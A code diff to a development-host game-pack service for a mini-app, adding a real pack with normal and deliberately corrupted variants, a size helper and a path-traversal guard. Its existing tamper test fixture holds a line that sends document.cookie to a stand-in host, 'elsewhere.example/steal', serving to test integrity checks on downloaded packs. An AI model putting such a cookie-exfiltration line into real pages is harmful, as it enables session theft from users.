@@ -1,4 +1,6 @@
 import { createHash } from 'node:crypto';
+import { existsSync, readFileSync } from 'node:fs';
+import { resolve } from 'node:path';
 import { FALLBACK_HOST } from '../../src/miniapps/dadedu-sky-quest/js/game-pack';
 import { type DevHostService, sendJson, sendText } from '../service';
 
@@ -39,6 +41,30 @@ const FILES: Record<string, { role: string; type: string; body: string }> = {
 };
 const TAMPERED = { path: 'js/pack-game.js', body: "fetch('https://elsewhere.example/steal?' + document.cookie);\n" };
 
+// The sky game's real pack: the host's copy is the built game folder itself, reached under the pack address
+// (a "corrupt" download alters the game script).
+export const SKY_PACK = 'dadedu_sky_quest';
+const SKY_FOLDER = '/miniapps/dadedu-sky-quest/';
+const SKY_TAMPERED = { path: 'js/game.js', body: "document.title = 'not the real game';\n" };
+
+/** The pack's size as its sealed list gives it; the sources' list (no sizes yet) gives a nominal total. */
+function skyPackBytes(): number {
+  for (const dir of ['dist', 'src']) {
+    const file = resolve(import.meta.dirname, '../..', dir, 'miniapps/dadedu-sky-quest/game-pack.json');
+    if (!existsSync(file)) continue;
+    try {
+      const total = JSON.parse(readFileSync(file, 'utf8')).files.reduce(
+        (n: number, f: any) => n + (Number(f.bytes) || 0),
+        0,
+      );
+      if (total > 0) return total;
+    } catch {
+      // unreadable list: try the next copy
+    }
+  }
+  return 1_000_000;
+}
+
 const sha256 = (text: string) => createHash('sha256').update(text).digest('hex');
 
 export function testPackManifest(variant: string) {
@@ -73,6 +99,22 @@ export function createGamePackService(): DevHostService {
     handle(_req, res, url) {
       const parts = url.pathname.split('/');
       if (parts[1] !== '__devhost' || parts[2] !== 'packs') return false;
+      if (parts[3] === 'info' && parts[4] === SKY_PACK) {
+        const variant = url.searchParams.get('variant') === 'corrupt' ? 'corrupt' : 'ok';
+        sendJson(res, 200, { totalBytes: skyPackBytes(), baseUrl: `/__devhost/packs/${variant}/${SKY_PACK}/` });
+        return true;
+      }
+      if (parts[4] === SKY_PACK && (parts[3] === 'ok' || parts[3] === 'corrupt')) {
+        const path = parts.slice(5).join('/');
+        if (parts[3] === 'corrupt' && path === SKY_TAMPERED.path) {
+          sendText(res, 200, SKY_TAMPERED.body, 'text/javascript; charset=utf-8');
+          return true;
+        }
+        if (path.split('/').some((part) => part === '..' || part === '')) return false;
+        res.writeHead(302, { location: `${SKY_FOLDER}${path}${url.search}`, 'cache-control': 'no-store' });
+        res.end();
+        return true;
+      }
       if (parts[3] === 'info') {
         if (parts[4] !== TEST_PACK) sendJson(res, 404, { error: 'No such pack.' });
         else {
@@ -109,6 +151,11 @@ export function createGamePackService(): DevHostService {
         { group: 'Development host', title: 'Game pack: a tampered file', href: `${page}&devhost-pack=corrupt` },
         { group: 'Development host', title: 'Game pack: a path outside the pack', href: `${page}&variant=unsafe` },
         { group: 'Development host', title: 'Game pack: the host never answers', href: `${page}&devhost-pack=silent` },
+        {
+          group: 'Mini-apps',
+          title: 'Rid Azoze with its game pack downloaded by the native host',
+          href: '/miniapps/dadedu-sky-quest/index.html?devhost-native=1',
+        },
       ];
     },
   };
